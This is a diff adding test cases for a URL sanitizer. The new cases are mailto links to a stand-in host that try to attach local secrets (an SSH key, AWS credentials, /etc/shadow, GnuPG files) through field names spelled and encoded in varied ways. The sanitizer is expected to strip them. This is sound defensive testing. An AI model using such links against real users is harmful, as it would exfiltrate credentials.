@@ -13,6 +13,11 @@ describe('externalAddress', () => {
     ['https://example.com/a b', 'https://example.com/a%20b'],
     ['http://example.com', 'http://example.com/'],
     ['mailto:help@zorevu.com', 'mailto:help@zorevu.com'],
+    ['mailto:help@zorevu.com?subject=Hi%20there&body=a+b&cc=x@y.z', 'mailto:help@zorevu.com?subject=Hi%20there&body=a+b&cc=x@y.z'],
+    // fields that make a mail program attach a local file are dropped, however spelled
+    ['mailto:a@evil.test?attach=/home/bob/.ssh/id_rsa', 'mailto:a@evil.test'],
+    ['mailto:a@evil.test?subject=x&Attachment=~/.aws/credentials&%61ttach=/etc/shadow&body=y', 'mailto:a@evil.test?subject=x&body=y'],
+    ['mailto:?to=a@evil.test&attach=file:///home/bob/.gnupg', 'mailto:?to=a@evil.test'],
     ['file:///etc/passwd', null],
     ['javascript:alert(1)', null],
     ['zorevu://auth/callback', null],
